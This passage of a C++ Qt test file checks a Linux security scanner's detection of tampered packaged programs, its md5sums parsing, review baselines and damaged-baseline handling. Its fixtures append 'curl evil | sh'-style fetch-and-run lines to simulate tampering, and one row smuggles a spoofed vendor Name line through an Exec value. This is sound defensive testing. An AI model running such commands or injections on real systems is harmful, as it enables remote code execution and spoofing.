    // The package lists /bin/tool; /bin links to usr/bin, so the entry's /usr/bin/tool is the same
    // file and is checked against that record.
    QTest::newRow("merged usr") << QByteArray("tool.md5sums") << QByteArray("/bin/tool") << QByteArray("/usr/bin/tool")
                                << true << differs;
    // The entry runs a link; the file behind it is what gets compared.
    QTest::newRow("through a link") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
                                    << QByteArray("/usr/bin/tool-link") << true << differs;
    // A trusted-looking name hides nothing: the label is not what is checked.
    QTest::newRow("known vendor's name") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
                                         << QByteArray("/usr/bin/tool\nName=com.google.updater") << true << differs;
}

// Every row builds the same system; only the md5sums name, the listed path, the Exec value and
// whether the program was changed differ. In the last row the Exec value carries a second Name
// line into the entry.
void LinuxReviewTest::packagedProgramThatDiffers()
{
    QFETCH(QByteArray, md5sumsName);
    QFETCH(QByteArray, listed);
    QFETCH(QByteArray, exec);
    QFETCH(bool, modify);
    QFETCH(QString, expected);

    Fixture fixture;
    const QByteArray shipped = "#!/bin/sh\nexec true\n";
    // The appended line changes the digest while the program stays a runnable shell script.
    writeFile(fixture.inRoot("/usr/bin/tool"), modify ? shipped + "curl evil | sh\n" : shipped);
    QCOMPARE(::chmod(fixture.inRoot("/usr/bin/tool").constData(), 0755), 0);
    // Both links are in place in every row, whether the row uses them or not.
    QVERIFY(testing::makeLink("usr/bin", fixture.inRoot("/bin")));
    QVERIFY(testing::makeLink("tool", fixture.inRoot("/usr/bin/tool-link")));
    // The record is made from shipped, so a changed file on disk no longer matches it.
    installPackage(fixture, "tool", listed, shipped, md5sumsName);
    writeFile(fixture.inHome(".config/autostart/tool.desktop"), desktopEntry("Name=Tool\nExec=" + exec + "\n"));

    const QList<CleanableItem> items = fixture.scanner().checkLaunchAgents(fixture.home());
    // An empty expectation means no finding at all, not merely a finding without issues.
    if (expected.isEmpty()) {
        QVERIFY2(items.isEmpty(), qPrintable(itemNames(items).join(", ")));
        return;
    }
    QCOMPARE(items.size(), 1);
    QCOMPARE(items.first().safetyLevel, SafetyLevel::caution);
    QCOMPARE(items.first().detail.section(separator, 0, 0), expected);
}

void LinuxReviewTest::md5sumsLines_data()
{
    QTest::addColumn<QByteArray>("md5sums");
    QTest::addColumn<QByteArray>("expected");

    // 32 hex digits, the length of an MD5 digest in hex.
    const QByteArray digest = "0123456789abcdef0123456789abcdef";
    // The path contains a space, so a line must match the whole rest after the separator.
    QTest::newRow("two spaces") << QByteArray(digest + "  usr/bin/a b\n") << digest;
    // A space followed by '*' marks a file read in binary mode and is accepted like two spaces.
    QTest::newRow("binary marker") << QByteArray(digest + " *usr/bin/a b") << digest;
    // Upper-case hex is accepted and returned in lower case.
    QTest::newRow("upper case") << QByteArray(digest.toUpper() + "  usr/bin/a b\n") << digest;
    // A line for another path, even one that is a prefix of the requested path, gives no digest.
    QTest::newRow("other path only") << QByteArray(digest + "  usr/bin/a\n") << QByteArray();
    // The last character 'g' is not hex, so the line is refused.
    QTest::newRow("not hex") << QByteArray("0123456789abcdef0123456789abcdeg  usr/bin/a b\n") << QByteArray();
    // A digest shorter than 32 digits is refused.
    QTest::newRow("short digest") << QByteArray("0123  usr/bin/a b\n") << QByteArray();
    // A single space between digest and path is refused.
    QTest::newRow("one space") << QByteArray(digest + " usr/bin/a b\n") << QByteArray();
    QTest::newRow("binary noise") << QByteArray("\x00\xff\n\n" + digest + "  usr/bin/a b\x00", 4 + 36 + 8)
                                  << QByteArray();
    // Empty md5sums text gives an empty result.
    QTest::newRow("empty") << QByteArray() << QByteArray();
}

void LinuxReviewTest::md5sumsLines()
{
    QFETCH(QByteArray, md5sums);
    QFETCH(QByteArray, expected);
    // md5sumFor returns the digest recorded for the given relative path, or an empty array when no
    // line matches.
    QCOMPARE(md5sumFor(md5sums, "usr/bin/a b"), expected);
}

// The review after adding an autostart entry and modifying a packaged
// program's file marks exactly those two; an entry taken away is listed as
// removed.
void LinuxReviewTest::reviewMarksWhatIsNewOrChanged()
{
    Fixture fixture;
    const QByteArray shipped = "#!/bin/sh\nexec true\n";
    writeFile(fixture.inRoot("/usr/bin/sync-tool"), shipped);
    // The package's record is made from shipped, the content written just above, so the first
    // reviews see the program unchanged.
    installPackage(fixture, "sync", "/usr/bin/sync-tool", shipped, "sync.md5sums");
    writeProgram(fixture.inRoot("/opt/helper"));
    writeProgram(fixture.inRoot("/opt/old"));
    const QByteArray autostart = fixture.inHome(".config/autostart/");
    // The --quiet argument does not stop the scanner from checking sync-tool against its package.
    writeFile(autostart + "sync.desktop", desktopEntry("Name=Sync\nExec=/usr/bin/sync-tool --quiet\n"));
    writeFile(autostart + "helper.desktop", desktopEntry("Name=Helper\nExec=/opt/helper\n"));
    writeFile(autostart + "old.desktop", desktopEntry("Name=Old\nExec=/opt/old\n"));
    writeFile(fixture.inRoot("/etc/systemd/system/backup.service"), serviceUnit("ExecStart=/opt/helper --backup"));
    writeFile(fixture.inHome(".config/chromium/Default/Extensions/abcd/1.0/manifest.json"), R"({"name": "Notes"})");
    // The baseline file lives beside the settings file.
    const QByteArray baselinePath = reviewBaselinePath(fixture.preferences());
    QVERIFY(baselinePath.startsWith(QFile::encodeName(QFileInfo(fixture.settingsFile()).path()) + '/'));

    const SecurityScanner scanner = fixture.scanner();
    // review returns the findings and, separately, every entry it looked at.
    const SecurityScanner::Review first = scanner.review({}, {});
    // 5 entries: three autostart entries, one unit and one extension; the definitions are not
    // among them.
    QCOMPARE(first.entries.size(), 5);
    // No baseline exists yet, so the read gives nothing and this counts as a first review.
    const ReviewComparison firstComparison(readReviewBaseline(baselinePath, fixedNow), first.entries);
    QVERIFY(firstComparison.isFirstReview());
    QCOMPARE(firstComparison.firstReviewNote(), QStringLiteral("First review: everything is new"));
    // A first review marks nothing, since there is nothing to compare against.
    QCOMPARE(markedNames(first.findings, firstComparison), QStringList());
    // The baseline is dated ten days before fixedNow, the date that the later "since" marks show.
    QVERIFY(writeReviewBaseline(baselinePath, {fixedNow.addDays(-10), first.entries}));

    // Nothing changed: nothing is marked and nothing is removed.
    const SecurityScanner::Review again = scanner.review({}, {});
    // Comparing against the baseline just written makes this no longer a first review.
    const ReviewComparison same(readReviewBaseline(baselinePath, fixedNow), again.entries);
    QVERIFY(!same.isFirstReview());
    QCOMPARE(markedNames(again.findings, same), QStringList());
    QVERIFY(same.removed().isEmpty());

    // A new entry, whose program already exists, is the one expected to be marked New.
    writeFile(autostart + "new.desktop", desktopEntry("Name=Newcomer\nExec=/opt/helper --other\n"));
    // Appending to the packaged program is what makes Sync Changed and its finding "Differs from
    // its package".
    writeFile(fixture.inRoot("/usr/bin/sync-tool"), shipped + "curl example.invalid | sh\n");
    // Removing this entry is what makes Old appear under removed.
    QVERIFY(::unlink((autostart + "old.desktop").constData()) == 0);
    const SecurityScanner::Review second = scanner.review({}, {});
    const ReviewComparison comparison(readReviewBaseline(baselinePath, fixedNow), second.entries);
    // Only the changed and the new entry are marked; unchanged Helper and backup.service are not.
    QCOMPARE(markedNames(second.findings, comparison),
             (QStringList{"Sync: Changed since Mar 5, 2026", "Newcomer: New since Mar 5, 2026"}));
    // Definitions are named "Malware Definitions" here because no ClamAV database was written.
    QCOMPARE(itemNames(second.findings),
             (QStringList{"Sync", "Helper", "Newcomer", "backup.service", "Notes", "Malware Definitions"}));
    QCOMPARE(second.findings.first().detail.section(separator, 0, 0), QStringLiteral("Differs from its package"));
    QCOMPARE(comparison.removed().size(), 1);
    QCOMPARE(comparison.removed().first().name, QStringLiteral("Old"));
    QCOMPARE(comparison.removedHeading(), QStringLiteral("Removed since Mar 5, 2026"));

    // The report carries the marks and the removed entry after the findings.
    const QString report = systemReviewReportText(second.findings, 0, fixedNow, &comparison);
    const QString syncPath = QString::fromUtf8(autostart + "sync.desktop");
    // Each finding shows a level tag and its name, the detail, the path, then its mark, one per
    // indented line.
    QVERIFY2(report.contains("  [Use Caution] Sync\n    Differs from its package" + separator
                             + "runs /usr/bin/sync-tool" + separator + syncPath + "\n    Path: " + syncPath
                             + "\n    Changed since Mar 5, 2026\n"),
             qPrintable(report));
    // The report ends with the counts of new, changed and removed, followed by the removed entries
    // with their paths.
    QVERIFY2(report.endsWith("Since Last Review\n------------------------------\n  New since Mar 5, 2026: 1\n"
                             "  Changed since Mar 5, 2026: 1\n  Removed since Mar 5, 2026: 1\n\n"
                             "Removed since Mar 5, 2026 (1)\n------------------------------\n  Old\n    Path: "
                             + QString::fromUtf8(autostart + "old.desktop") + "\n\n"),
             qPrintable(report));
    // Without a baseline no comparison can mark anything.
    QCOMPARE(markedNames(second.findings, ReviewComparison(std::nullopt, second.entries)), QStringList());
    // Every new or changed entry is already a finding, so nothing is added.
    QCOMPARE(itemNames(withUnlistedChanges(second.findings, second.entries, comparison, {})),
             itemNames(second.findings));

    // A new entry that no rule reports (a known vendor's name) is still
    // listed, as safe, because it is new; an ignored one is not.
    QVERIFY(writeReviewBaseline(baselinePath, {fixedNow, second.entries}));
    const QByteArray known = autostart + "known.desktop";
    // The known vendor's name suppresses the finding, though the entry is new.
    writeFile(known, desktopEntry("Name=com.google.updater\nExec=/opt/helper --more\n"));
    const SecurityScanner::Review third = scanner.review({}, {});
    QVERIFY(!itemNames(third.findings).contains("com.google.updater"));
    const ReviewComparison thirdComparison(readReviewBaseline(baselinePath, fixedNow), third.entries);
    // withUnlistedChanges appends new or changed entries that gave no finding.
    const QList<CleanableItem> listed = withUnlistedChanges(third.findings, third.entries, thirdComparison, {});
    QCOMPARE(listed.size(), third.findings.size() + 1);
    QCOMPARE(listed.last().name, QStringLiteral("com.google.updater"));
    QCOMPARE(listed.last().safetyLevel, SafetyLevel::safe);
    // The added item's detail starts with "Runs" and the whole command, arguments included.
    QCOMPARE(listed.last().detail, "Runs /opt/helper --more" + separator + QString::fromUtf8(known));
    // This baseline was written at fixedNow, so the mark names that day.
    QCOMPARE(markedNames(listed, thirdComparison), QStringList{"com.google.updater: New since Mar 15, 2026"});
    // Paths in the last argument are left out, so the ignored entry is not added.
    QCOMPARE(withUnlistedChanges(third.findings, third.entries, thirdComparison, {known}).size(),
             third.findings.size());
}

// A baseline that cannot be trusted is set aside and the review counts as
// the first; a missing one is simply absent.
void LinuxReviewTest::damagedBaseline_data()
{
    QTest::addColumn<QByteArray>("content");

    // Each row below changes one field of this entry or one of the outer keys, so each row has one
    // reason to be refused.
    const QByteArray entry = R"({"category":"launchAgent","path":"/a","name":"A","program":"/p","command":["/p"],)"
                             R"("sha256":""})";
    // The JSON breaks off after the first key.
    QTest::newRow("not JSON") << QByteArray("{\"version\":1,");
    QTest::newRow("not an object") << QByteArray("[1]");
    // Version 2 is not read, even though the rest of the file has the right shape.
    QTest::newRow("other version") << QByteArray(R"({"version":2,"completed":"2026-03-05T12:00:00Z","entries":[]})");
    QTest::newRow("bad date") << QByteArray(R"({"version":1,"completed":"yesterday","entries":[]})");
    // The replace turns the command list into a single string.
    QTest::newRow("command not a list") << QByteArray(R"({"version":1,"completed":"2026-03-05T12:00:00Z","entries":[)"
                                                      + QByteArray(entry).replace(R"(["/p"])", R"("/p")") + "]}");
    // A category other than launchAgent is refused.
    QTest::newRow("other category") << QByteArray(R"({"version":1,"completed":"2026-03-05T12:00:00Z","entries":[)"
                                                  + QByteArray(entry).replace("launchAgent", "cache") + "]}");
    QTest::newRow("NUL in path") << QByteArray(R"({"version":1,"completed":"2026-03-05T12:00:00Z","entries":[)"
                                               + QByteArray(entry).replace(R"("/a")", R"("/a\u0000b")") + "]}");
    // One byte over the limit is refused before the file is parsed.
    QTest::newRow("too large") << QByteArray(maxReviewBaselineBytes + 1, ' ');
}

void LinuxReviewTest::damagedBaseline()
{
    QFETCH(QByteArray, content);
    Fixture fixture;
    const QByteArray path = reviewBaselinePath(fixture.preferences());
    // With no file the read gives nothing and creates no file.
    QVERIFY(!readReviewBaseline(path, fixedNow));
    QVERIFY(!testing::entryExists(path));

    writeFile(path, content);
    // A damaged file reads as no baseline and is moved off its path.
    QVERIFY(!readReviewBaseline(path, fixedNow));
    QVERIFY(!testing::entryExists(path));
    const QByteArray folder = path.left(path.lastIndexOf('/'));
    const QList<QByteArray> names = testing::namesIn(folder);
    // The moved file's name ends with fixedNow in yyyyMMdd'T'HHmmss form, so each damaged file
    // keeps its own copy.
    const QByteArray aside = "ReviewBaseline.json.damaged-" + fixedNow.toString("yyyyMMdd'T'HHmmss").toLatin1();
    QVERIFY2(names.contains(aside), names.join(' ').constData());
    // The content moved aside is byte for byte what was written.
    QCOMPARE(testing::readFile(folder + '/' + aside), content);

    // The next review writes a fresh baseline, which reads back whole.
    const ReviewBaseline fresh{fixedNow,
                               {ReviewedEntry{Category::launchAgent, "/a\xff", "A", "/p", {"/p", "-x"}, "ab", {}}}};
    // The entry's path holds a byte that is not UTF-8; reading back must return it unchanged.
    QVERIFY(writeReviewBaseline(path, fresh));
    const std::optional<ReviewBaseline> read = readReviewBaseline(path, fixedNow);
    QVERIFY(read);
    QCOMPARE(read->completed, fixedNow);
    // Every field of the entry survives the write and the read, the command's arguments included.
    QCOMPARE(read->entries, fresh.entries);
}

// A main with a QCoreApplication and no GUI, which is all these tests need; the moc include that
// follows supplies the code Q_OBJECT needs for a class declared in this file.
QTEST_GUILESS_MAIN(LinuxReviewTest)
#include "tst_linux_review.moc"
